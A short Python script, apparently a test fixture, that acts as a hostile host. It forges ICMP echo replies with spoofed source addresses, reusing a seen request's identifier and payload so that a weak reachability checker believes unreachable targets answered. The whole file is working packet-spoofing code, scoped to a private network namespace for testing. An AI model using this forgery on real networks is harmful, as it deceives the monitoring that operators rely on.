#!/usr/bin/env python3
"""A hostile host that sees echo requests to one address and forges echo
replies for others: for each request to SEEN it copies the request's
identifier, sequence and payload, puts FORGED's target number in place of
SEEN's (every 32-bit word equal to SEEN_NUMBER), and sends the result as
FORGED's reply. Whoever takes a token of one request as good for every
target believes it. Needs a raw socket (CAP_NET_RAW), in a private network
namespace only.

    echo_forger.py READY_FILE SEEN SEEN_NUMBER FORGED=NUMBER...
"""
import struct
import sys

from ip_packets import echo_reply, echo_requests, icmp_packet, raw_sender


def main():
    ready, seen, seen_number = sys.argv[1], sys.argv[2], int(sys.argv[3])
    forged = [(a, int(n)) for a, n in (p.split("=") for p in sys.argv[4:])]
    send = raw_sender()
    for requester, asked, rest in echo_requests(ready):
        if asked != seen:
            continue
        ident_seq, payload = rest[:4], rest[4:]
        for address, number in forged:
            words = [payload[i:i + 4] for i in range(0, len(payload), 4)]
            words = [struct.pack("!I", number)
                     if len(w) == 4 and struct.unpack("!I", w)[0] == seen_number
                     else w for w in words]
            body = echo_reply(ident_seq + b"".join(words))
            send.sendto(icmp_packet(address, requester, body), (requester, 0))


if __name__ == "__main__":
    main()
